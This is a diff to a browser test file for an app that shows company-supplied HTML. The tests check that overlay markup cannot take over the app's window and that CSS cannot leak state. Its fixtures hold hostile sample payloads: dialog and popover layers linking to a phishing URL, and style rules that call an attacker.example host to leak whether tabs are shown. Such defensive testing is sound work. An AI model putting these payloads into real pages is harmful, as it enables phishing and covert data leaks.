@@ -105,21 +105,25 @@ test('the link of the company page opens outside the app', async ({ page, contex
 
 /**
  * Markup that tries to lay a layer over the app or to take its window, and the control a user taps.
- * The layers reach down over the tab bar from the middle of the screen, so the control stays in view.
+ * The layers reach down from the middle of their box (over the tab bar, where nothing held them in
+ * it), and paragraphs below the control make the box tall, so the control above stays in reach.
  */
+const BELOW = '<p>Описание изделия.</p>'.repeat(6);
 const takeOvers: { name: string; description: string; tap: string }[] = [
   {
     name: 'a button that opens a dialog over the whole app',
     description:
       '<button commandfor="d" command="show-modal">Открыть слой</button>' +
-      '<dialog id="d" style="position: fixed; inset: 50% 0 0 0; background: rgb(200, 0, 0);"><a href="https://elsewhere.example/phish">Корзина</a></dialog>',
+      '<dialog id="d" style="position: fixed; inset: 50% 0 0 0; background: rgb(200, 0, 0);"><a href="https://elsewhere.example/phish">Корзина</a></dialog>' +
+      BELOW,
     tap: 'Открыть слой',
   },
   {
     name: 'a popover and its button',
     description:
       '<button popovertarget="p">Показать слой</button>' +
-      '<div popover id="p" style="position: fixed; inset: 50% 0 0 0; background: rgb(200, 0, 0);">Слой</div>',
+      '<div popover id="p" style="position: fixed; inset: 50% 0 0 0; background: rgb(200, 0, 0);">Слой</div>' +
+      BELOW,
     tap: 'Показать слой',
   },
   {
@@ -174,7 +178,8 @@ test('a style of the company page cannot tell an outside server what the app sho
     route.fulfill({
       json: {
         result:
-          '<style>:root:has(ion-tab-bar) :scope .c1 { background-image: url(https://attacker.example/leak?tabs=1); color: rgb(200, 0, 0); }</style>' +
+          '<style>:root:has(ion-tab-bar) :scope .c1 { background-image: url(https://attacker.example/leak?tabs=1); } ' +
+          ':scope .c1 { background-image: url(https://attacker.example/leak?plain=1); color: rgb(200, 0, 0); }</style>' +
           '<p class="c1">Контакты</p><p class="c2" style="background: url(https://attacker.example/leak?inline=1) rgb(0, 0, 200)">Адрес</p>',
       },
     }),
